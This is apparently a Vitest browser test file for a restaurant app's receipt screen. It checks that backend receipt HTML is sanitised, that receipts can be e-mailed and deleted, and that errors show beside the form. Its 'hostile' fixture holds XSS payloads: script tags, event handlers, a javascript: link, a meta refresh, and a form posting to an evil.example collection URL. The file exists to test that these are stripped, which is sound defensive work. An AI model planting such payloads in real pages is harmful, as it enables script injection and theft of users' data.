import { afterEach, describe, expect, it, vi } from 'vitest';
import { userEvent } from 'vitest/browser';
import { fakeServices, lifecycle, mountScreen, settle } from '../../../testing/fixtures';
import { HttpFailure, HttpResponse } from '../../../services/http-client';
import type { PageViewReceipt } from './page-view-receipt';
import './page-view-receipt';

/** A receipt as the backend renders it: a whole page with its own styles and the e-mail form. */
const receipt = `<!DOCTYPE html><html><head><meta charset="utf-8"><title>Receipt</title>
<style>body { display: none }</style></head><body>
<div class="invoice-box">
  <div class="company-info"><div class="company-name">Harbour Lantern</div><div class="company-address">1 Pier St</div></div>
  <div class="item-set"><div class="item"><div class="item-name">Fish Tacos x2</div><div class="item-price">$24.00</div></div></div>
  <div class="invoice-total">
    <div class="row"><div class="column-left">Subtotal</div><div class="column-right">$24.00</div></div>
    <div class="row total"><div class="column-left">Total</div><div class="column-right">$27.12</div></div>
  </div>
  <div class="transaction"><div class="receipt-heading1">Payment</div><div class="approved">APPROVED</div></div>
  <div class="email-receipt">
    <div class="body">Want a copy?</div>
    <form class="receipt-emailto">
      <input class="input-field" id="destination" type="email" name="email">
      <input class="button" id="sendEmailSubmit" type="button" value="Send">
    </form>
  </div>
  <div class="notice">Thank you.</div>
</div></body></html>`;

/** Everything a hostile backend page could try. */
const hostile = `
  <style>ion-app { display: none }</style>
  <base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example">
  <div class="invoice-box" style="position:fixed;inset:0" onclick="window.hacked = 'click'">
    <script>window.hacked = 'script'</script>
    <img src="x" onerror="window.hacked = 'img'">
    <iframe src="https://evil.example"></iframe>
    <a href="javascript:window.hacked = 'link'" target="_blank">link</a>
    <form class="receipt-emailto" action="https://evil.example/collect" target="_top">
      <input class="input-field" id="destination" type="email" onfocus="window.hacked = 'focus'">
      <input class="button" id="sendEmailSubmit" type="submit" value="Send" formaction="https://evil.example">
    </form>
  </div>`;

/**
 * Everything is optional: without `email` or `remove` the backend answers 200, and `alert` is the
 * role of the button chosen in the confirmation.
 */
interface Options {
  receipt?: string;
  canDelete?: boolean;
  email?: () => Promise<HttpResponse>;
  remove?: () => Promise<HttpResponse>;
  alert?: string;
}

async function open(options: Options = {}) {
  const Receipt = {
    emailReceipt: vi.fn(async (_id: string, _to: string) =>
      (options.email ?? (async () => new HttpResponse(200, '{"message":"sent"}')))(),
    ),
    deleteReceipt: vi.fn(async (_id: string) =>
      (options.remove ?? (async () => new HttpResponse(200, '{"message":"deleted"}')))(),
    ),
  };
  const messenger = { setLauncherVisibility: vi.fn(async (_visible: boolean) => {}), logEvent: vi.fn() };
  const services = fakeServices({ Receipt, platform: { messenger, isPhone: true, names: ['ios'] } });
  if (options.alert !== undefined) services.nav.alertResults.push({ role: options.alert });
  const page = await mountScreen(
    'page-view-receipt',
    {
      receipt: options.receipt ?? receipt,
      receiptInvoiceId: 'inv-1',
      amount: 2712,
      locationName: 'Harbour Lantern',
      paidDate: '2024-03-05T19:30:00.000Z',
      collectedDate: '2024-03-06T09:00:00.000Z',
      ...(options.canDelete === undefined ? {} : { canDelete: options.canDelete }),
    },
    services,
  );
  await settle(page);
  return { page, services, Receipt, messenger };
}

/**
 * Both hooks are fired in the order the navigation stack uses; mounting alone fires neither.
 */
function enter(page: PageViewReceipt) {
  lifecycle(page, 'ionViewWillEnter');
  lifecycle(page, 'ionViewDidEnter');
}

/**
 * Both helpers query afresh on each call, so they do not hold on to an element from an earlier
 * render. The ids belong to the receipt's markup, not to the screen's template.
 */
const sendButton = (page: HTMLElement) => page.querySelector<HTMLInputElement>('#sendEmailSubmit')!;
const address = (page: HTMLElement) => page.querySelector<HTMLInputElement>('#destination')!;

afterEach(() => {
  // The flag lives on window and would outlast the page, making a later test fail for something it
  // did not do.
  delete (window as { hacked?: unknown }).hacked;
  document.body.innerHTML = '';
});

describe('page-view-receipt, the fragment', () => {
  it('shows the receipt under "View Receipt", laid out by the screen by its blocks', async () => {
    const { page, services } = await open();
    enter(page);
    const title = page.querySelector('ion-title h1')!;
    expect(title.textContent).toBe('View Receipt');
    // Focus may arrive after the hooks return, hence the poll.
    await expect.poll(() => document.activeElement).toBe(title);
    expect(page.querySelector('back-button')?.text).toBe('Back');
    expect(services.Analytics.names()).toEqual(['View Receipt View Loaded']);
    expect(page.querySelector('.receipt .company-name')?.textContent).toBe('Harbour Lantern');
    // The page's own styles went; the screen's stylesheet lays the blocks out.
    expect(page.querySelector('.receipt style, .receipt title, .receipt meta')).toBeNull();
    // Computed styles show that the screen's stylesheet really matches the class names in the
    // receipt; a check of the classes alone would pass without any layout.
    const style = (selector: string) => getComputedStyle(page.querySelector(selector)!);
    expect(style('.invoice-box').maxWidth).toBe('800px');
    expect(style('.item-price').textAlign).toBe('right');
    expect(style('.column-left').textAlign).toBe('right');
    // The fixture's own style hides the body, so a visible receipt depends on that style element
    // having been dropped.
    expect(getComputedStyle(page.querySelector('.receipt')!).display).toBe('block');
    expect(page.querySelector('.receipt-delete')).toBeNull();
  });

  // Two things are checked against each other: the form, its class and its ids must survive
  // because the e-mail wiring looks for them, while elements and attributes that run code, restyle
  // the app or navigate must be gone.
  it('keeps the form and its ids from a hostile fragment, and nothing that runs, restyles or leaves', async () => {
    const { page, Receipt } = await open({ receipt: hostile });
    enter(page);
    const fragment = page.querySelector('.receipt')!;
    expect(fragment.querySelector('form.receipt-emailto')).not.toBeNull();
    expect(address(page).classList.contains('input-field')).toBe(true);
    expect(sendButton(page).value).toBe('Send');
    // The selector is passed as the assertion message, so a failure names the element that got
    // through. These are searched for in the whole page, the attributes below only in the
    // fragment, as the screen's own template may use some of them.
    for (const selector of ['script', 'style', 'iframe', 'base', 'meta']) {
      expect(page.querySelector(selector), selector).toBeNull();
    }
    for (const attribute of ['style', 'onclick', 'onerror', 'onfocus', 'action', 'formaction', 'target']) {
      expect(fragment.querySelector(`[${attribute}]`), attribute).toBeNull();
    }
    // The link itself may stay; what has to go is its javascript: address.
    expect(fragment.querySelector('a')?.getAttribute('href')).toBeNull();

    // The diner uses the form: nothing of the fragment runs and the form does not submit anywhere.
    const submitted: boolean[] = [];
    // Window is the last stop of the bubbling event, so defaultPrevented already reflects any
    // handler nearer the form.
    const watch = (event: Event) => submitted.push(event.defaultPrevented);
    window.addEventListener('submit', watch);
    // Focusing, typing and clicking would set off the onfocus and onclick handlers of the fixture
    // if they had survived.
    address(page).focus();
    await userEvent.keyboard('me@example.com');
    fragment.querySelector<HTMLElement>('.invoice-box')!.click();
    sendButton(page).click();
    // requestSubmit fires a submit event as a real submission does; form.submit() would skip it
    // and leave nothing to observe.
    fragment.querySelector('form')!.requestSubmit();
    window.removeEventListener('submit', watch);
    await settle(page);
    // `every` is true for an empty array, so the count is checked first to prove that a submit
    // event was seen at all.
    expect(submitted.length).toBeGreaterThan(0);
    expect(submitted.every((prevented) => prevented)).toBe(true);
    expect((window as { hacked?: unknown }).hacked).toBeUndefined();
    expect(Receipt.emailReceipt).toHaveBeenCalledWith('inv-1', 'me@example.com');
    expect(location.href).not.toContain('evil');
  });

  it('names a diner without a name of their own "Guest" where the payment says who paid, and nowhere else', async () => {
    const { page } = await open({
      receipt: `<div class="invoice-box">
        <div class="company-info"><div class="company-name">No Name Bar</div></div>
        <div class="transaction"><div class="approved">APPROVED</div>
          <p class="tinytext">Paid by No Name with Zelvo. Receipt inv-1.</p></div>
      </div>`,
    });
    const text = (selector: string) => page.querySelector(`.receipt ${selector}`)?.textContent;
    expect(text('.tinytext')).toBe('Paid by Guest with Zelvo. Receipt inv-1.');
    expect(text('.company-name')).toBe('No Name Bar');
  });

  // A receipt without the form leaves nothing to wire. Entering the screen, tapping the text and
  // calling emailReceipt directly must all pass without an error or a request.
  it('works without the form elements: taps in the receipt do nothing', async () => {
    const { page, Receipt } = await open({ receipt: '<div class="invoice-box"><p>Paid</p></div>' });
    enter(page);
    page.querySelector<HTMLElement>('.invoice-box p')!.click();
    await page.emailReceipt();
    expect(Receipt.emailReceipt).not.toHaveBeenCalled();
    expect(page.querySelector('.receipt')?.textContent).toContain('Paid');
  });
});

describe('page-view-receipt, e-mail', () => {
  // Three states are covered in turn: mounted but not entered, entered and left again, and entered
  // twice. The last would send two e-mails for one tap if each entry added a further listener.
  it('is wired only while the screen is active, once per entry', async () => {
    const { page, Receipt } = await open();
    sendButton(page).click();
    await settle(page);
    expect(Receipt.emailReceipt).not.toHaveBeenCalled();

    enter(page);
    lifecycle(page, 'ionViewWillLeave');
    sendButton(page).click();
    await settle(page);
    expect(Receipt.emailReceipt).not.toHaveBeenCalled();

    enter(page);
    enter(page);
    sendButton(page).click();
    await settle(page);
    expect(Receipt.emailReceipt).toHaveBeenCalledTimes(1);
  });

  // The screen does not judge the address itself: an empty one goes to the service too.
  it('sends the address as typed, also an empty one, and logs the success', async () => {
    const { page, services, Receipt } = await open();
    enter(page);
    sendButton(page).click();
    await settle(page);
    expect(Receipt.emailReceipt).toHaveBeenLastCalledWith('inv-1', '');
    // No input event is dispatched, so the address has to be read from the field at the time of
    // the tap. The + and & must arrive unencoded, because the stub receives the plain argument.
    address(page).value = 'a+b&c@example.com';
    sendButton(page).click();
    await settle(page);
    expect(Receipt.emailReceipt).toHaveBeenLastCalledWith('inv-1', 'a+b&c@example.com');
    expect(services.Analytics.events.at(-1)).toEqual({
      name: 'Email a Copy of this Receipt Send Successful',
      properties: {
        locationName: 'Harbour Lantern',
        receiptAmount: 2712,
        paidDate: '2024-03-05T19:30:00.000Z',
        collectedDate: '2024-03-06T09:00:00.000Z',
      },
    });
    expect(page.querySelector('error-message')).toBeNull();
  });

  it('says where the receipt went, beside the form', async () => {
    const { page } = await open();
    enter(page);
    address(page).value = 'dana@example.com';
    sendButton(page).click();
    await settle(page);
    const sent = page.querySelector('.receipt .receipt-email-sent')!;
    expect(sent.textContent?.trim()).toBe('Receipt sent to dana@example.com.');
    expect(page.querySelector('.receipt-emailto')!.nextElementSibling?.contains(sent)).toBe(true);

    // A new attempt replaces the sentence with its own outcome.
    address(page).value = 'sam@example.com';
    sendButton(page).click();
    await settle(page);
    expect(page.querySelectorAll('.receipt-email-sent')).toHaveLength(1);
    expect(page.querySelector('.receipt-email-sent')?.textContent?.trim()).toBe(
      'Receipt sent to sam@example.com.',
    );
  });

  it.each([
    [
      new HttpFailure(400, '{"message":"Please enter a valid e-mail address."}'),
      'Please enter a valid e-mail address.',
    ],
    [
      new HttpFailure(500, '{"message":"SQLITE_BUSY at db.ts:12"}'),
      "Couldn't e-mail your receipt. Please try again.",
    ],
    [new HttpFailure(0, 'Failed to fetch'), "Couldn't e-mail your receipt. Please try again."],
  ])('shows the failure beside the form, and the receipt stays (%#)', async (failure, sentence) => {
    const { page, services } = await open({ email: async () => Promise.reject(failure) });
    enter(page);
    address(page).value = 'dana@example.com';
    sendButton(page).click();
    await settle(page);
    const shown = page.querySelectorAll('error-message');
    expect(shown).toHaveLength(1);
    expect(shown[0].text).toBe(sentence);
    expect(page.querySelector('.receipt-emailto')!.nextElementSibling?.contains(shown[0])).toBe(true);
    expect(page.querySelector('.receipt-email-sent')).toBeNull();
    expect(page.querySelector('.receipt .invoice-box')).not.toBeNull();
    expect(services.Analytics.names()).not.toContain('Email a Copy of this Receipt Send Successful');
  });

  /** Receipt forms the keyboard's Enter (or Go) meets: each submits in its own way, or not at all. */
  const forms = {
    'a single field and a plain button': receipt,
    'a submit button': receipt.replace('type="button" value="Send"', 'type="submit" value="Send"'),
    'a second field, so Enter submits nothing by itself': receipt.replace(
      '<input class="input-field"',
      '<input class="largebody" name="note" type="text"><input class="input-field"',
    ),
  };

  it.each(Object.entries(forms))(
    'Enter in the address field sends the receipt once: %s',
    async (_name, fragment) => {
      const { page, Receipt } = await open({ receipt: fragment });
      enter(page);
      const submitted: boolean[] = [];
      const watch = (event: Event) => submitted.push(event.defaultPrevented);
      window.addEventListener('submit', watch);
      address(page).focus();
      await userEvent.keyboard('dana@example.com{Enter}');
      await settle(page);
      window.removeEventListener('submit', watch);
      expect(Receipt.emailReceipt.mock.calls).toEqual([['inv-1', 'dana@example.com']]);
      expect(submitted.every((prevented) => prevented)).toBe(true);
      expect(page.querySelector('.receipt-email-sent')?.textContent?.trim()).toBe(
        'Receipt sent to dana@example.com.',
      );
    },
  );

  it("a form submitted without a key (a phone's Go) sends once; nothing is sent while the screen is away", async () => {
    const { page, Receipt } = await open();
    const form = page.querySelector<HTMLFormElement>('.receipt form')!;
    form.requestSubmit();
    await settle(page);
    expect(Receipt.emailReceipt).not.toHaveBeenCalled();
    enter(page);
    address(page).value = 'dana@example.com';
    form.requestSubmit();
    await settle(page);
    expect(Receipt.emailReceipt.mock.calls).toEqual([['inv-1', 'dana@example.com']]);
  });
});

describe('page-view-receipt, deleting', () => {
  // The tap is logged before the answer is known, so a cancelled deletion still leaves the one
  // "Tapped" event, but no request.
  it('asks first, and "No, keep it" leaves everything as it was', async () => {
    const { page, services, Receipt } = await open({ canDelete: true, alert: 'cancel' });
    const button = page.querySelector<HTMLElement>('.receipt-delete')!;
    expect(button.textContent?.trim()).toBe('Delete Receipt');
    button.click();
    await settle(page);
    expect(services.nav.calls).toEqual([
      {
        op: 'alert',
        params: {
          header: 'Are you sure?',
          message: 'This action cannot be undone.',
          buttons: [
            { text: 'No, keep it', role: 'cancel' },
            { text: 'Yes, delete', role: 'destructive' },
          ],
        },
      },
    ]);
    expect(Receipt.deleteReceipt).not.toHaveBeenCalled();
    expect(services.Analytics.names()).toEqual(['Delete Receipt (button) Tapped']);
  });

  it('"Yes, delete" deletes it and goes back to the receipts, with discovery below to go on from', async () => {
    const { page, services, Receipt } = await open({ canDelete: true, alert: 'destructive' });
    await page.showConfirm();
    expect(Receipt.deleteReceipt).toHaveBeenCalledWith('inv-1');
    expect(services.Analytics.names()).toEqual([
      'Delete Receipt (button) Tapped',
      'Delete Receipt Successful',
    ]);
    expect(services.nav.of('setRoot').map((call) => call.tag)).toEqual(['page-discovery']);
    expect(services.nav.of('push')).toEqual([
      expect.objectContaining({ tag: 'page-my-account', params: { tab: 'receipt' } }),
    ]);
  });

  it('says so when deleting fails, and the diner can try again', async () => {
    const { page, services, Receipt } = await open({
      canDelete: true,
      alert: 'destructive',
      remove: async () => Promise.reject(new HttpFailure(404, '{"message":"This receipt was deleted."}')),
    });
    await page.showConfirm();
    await settle(page);
    expect(page.querySelector('error-message')?.text).toBe('This receipt was deleted.');
    expect(services.Analytics.events.at(-1)).toEqual({
      name: 'Delete Receipt Failed',
      properties: { error: 'HTTP 404: {"message":"This receipt was deleted."}' },
    });
    expect(services.nav.of('setRoot')).toEqual([]);
    services.nav.alertResults.push({ role: 'destructive' });
    await page.showConfirm();
    expect(Receipt.deleteReceipt).toHaveBeenCalledTimes(2);
  });

  it("says the app's own sentence when deleting fails without one", async () => {
    const { page } = await open({
      canDelete: true,
      alert: 'destructive',
      remove: async () => Promise.reject(new HttpFailure(0, 'Failed to fetch')),
    });
    await page.showConfirm();
    await settle(page);
    expect(page.querySelector('error-message')?.text).toBe("Couldn't delete this receipt. Please try again.");
  });
});

it('page-view-receipt hides the support launcher while shown', async () => {
  const { page, messenger } = await open();
  enter(page);
  // The whole call list is compared, so the launcher must be hidden exactly once on entry and
  // shown exactly once on leaving, in that order.
  expect(messenger.setLauncherVisibility.mock.calls).toEqual([[false]]);
  lifecycle(page, 'ionViewWillLeave');
  expect(messenger.setLauncherVisibility.mock.calls).toEqual([[false], [true]]);
});
